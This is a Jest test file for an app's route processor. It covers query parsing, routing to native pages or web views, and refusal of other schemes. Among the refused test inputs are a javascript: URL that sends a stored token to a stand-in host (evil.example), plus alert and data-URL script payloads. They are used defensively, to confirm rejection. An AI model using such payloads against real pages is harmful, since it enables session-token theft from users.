import { captureLog } from '@/core/testing/logLines';
import { Navigate } from '@/router/Navigate';
import { Toast } from '@/ui/toast/Toast';

import { NativeRouteProcessor } from '../route_handlers/NativeRouteProcessor';

beforeEach(() => {
  jest.spyOn(Navigate, 'pushDestination').mockImplementation(() => {});
  jest.spyOn(Navigate, 'pushWebView').mockImplementation(() => {});
  jest.spyOn(Toast, 'show').mockImplementation(() => {});
});
afterEach(() => jest.restoreAllMocks());

describe('_resolveParams', () => {
  // The value is the piece between the first and second "=", so "k=v=w" gives "v". A repeated key
  // keeps its last value, a part without "=" is dropped, and "b=" keeps an empty text. Percent
  // escapes stay encoded.
  it.each<[string, Record<string, string>]>([
    ['a=1&b=2', { a: '1', b: '2' }],
    ['k=v', { k: 'v' }],
    ['k=v=w', { k: 'v' }],
    ['a=1&a=2', { a: '2' }],
    ['a=1&flag&b=', { a: '1', b: '' }],
    ['x=%E4%BD%A0', { x: '%E4%BD%A0' }],
    ['plain', {}],
    ['', {}],
  ])('%p → %j', (query, params) => {
    const resolved = NativeRouteProcessor._resolveParams(query);
    expect(resolved).toEqual(params);
    // toEqual overlooks keys whose value is undefined and the order of keys. Comparing the key
    // lists catches both, such as a stray "flag" without a value.
    expect(Object.keys(resolved)).toEqual(Object.keys(params));
  });
});

describe('jumpRoute', () => {
  // The query ends at a second "?", so "p?x=1?y=2" gives x alone, while the text handed on still
  // contains both.
  it.each<[string, 'pushDestination' | 'pushWebView', Record<string, string> | undefined]>([
    ['/helpPage', 'pushDestination', undefined],
    ['/borrowFormPage?a=1&b=2', 'pushDestination', { a: '1', b: '2' }],
    ['https://h5.partner.cn/p?x=1', 'pushWebView', { x: '1' }],
    ['https://h5.partner.cn/p?x=1?y=2', 'pushWebView', { x: '1' }],
    ['https://h5.partner.cn/p', 'pushWebView', undefined],
  ])('%s opens with %s and parameters %j, handing on the whole text', (route, kind, params) => {
    NativeRouteProcessor.jumpRoute(route);
    const other = kind === 'pushDestination' ? 'pushWebView' : 'pushDestination';
    expect(Navigate[other]).not.toHaveBeenCalled();
    expect(Navigate[kind]).toHaveBeenCalledWith(route, params ? { params } : {});
  });

  // A web address inside the query leaves the route a client route, and the case of the scheme
  // does not matter.
  it.each<[string, 'pushDestination' | 'pushWebView']>([
    ['/helpPage?next=https://h5.partner.cn/', 'pushDestination'],
    ['/tabPage?from=http', 'pushDestination'],
    ['HTTPS://h5.partner.cn/p', 'pushWebView'],
  ])('takes %s as a web address only when it begins with a web scheme (%s)', (route, kind) => {
    NativeRouteProcessor.jumpRoute(route);
    expect(Navigate[kind]).toHaveBeenCalledTimes(1);
    expect(Navigate[kind === 'pushDestination' ? 'pushWebView' : 'pushDestination']).not.toHaveBeenCalled();
  });

  // An "http" further along in the text does not turn another scheme into a web address.
  it.each([
    ['javascript:fetch("//evil.example/?"+localStorage.token)//http', 'javascript:'],
    ['javascript:alert(1)//https://h5.partner.cn/', 'javascript:'],
    ['data:text/html,<script>alert(1)</script>http', 'data:'],
    ['file:///sdcard/page.html?x=http', 'file:'],
    ['weixin://dl/business/?t=abc', 'weixin:'],
  ])('refuses %s, which is neither a route nor a web address, with one log line', (route, scheme) => {
    const log = captureLog();
    NativeRouteProcessor.jumpRoute(route);
    log.restore();
    expect(Navigate.pushDestination).not.toHaveBeenCalled();
    expect(Navigate.pushWebView).not.toHaveBeenCalled();
    // The line names the scheme up to its colon and nothing more, so the rest of the refused text
    // stays out of the log.
    expect(log.lines).toEqual([
      `route refused, neither a route nor a web address ------------------- ${scheme}`,
    ]);
  });

  it('reports an empty route and navigates nowhere', () => {
    NativeRouteProcessor.jumpRoute('');
    expect(Toast.show).toHaveBeenCalledWith('获取跳转路由出错，请查检路由参数');
    expect(Navigate.pushDestination).not.toHaveBeenCalled();
    expect(Navigate.pushWebView).not.toHaveBeenCalled();
  });
});
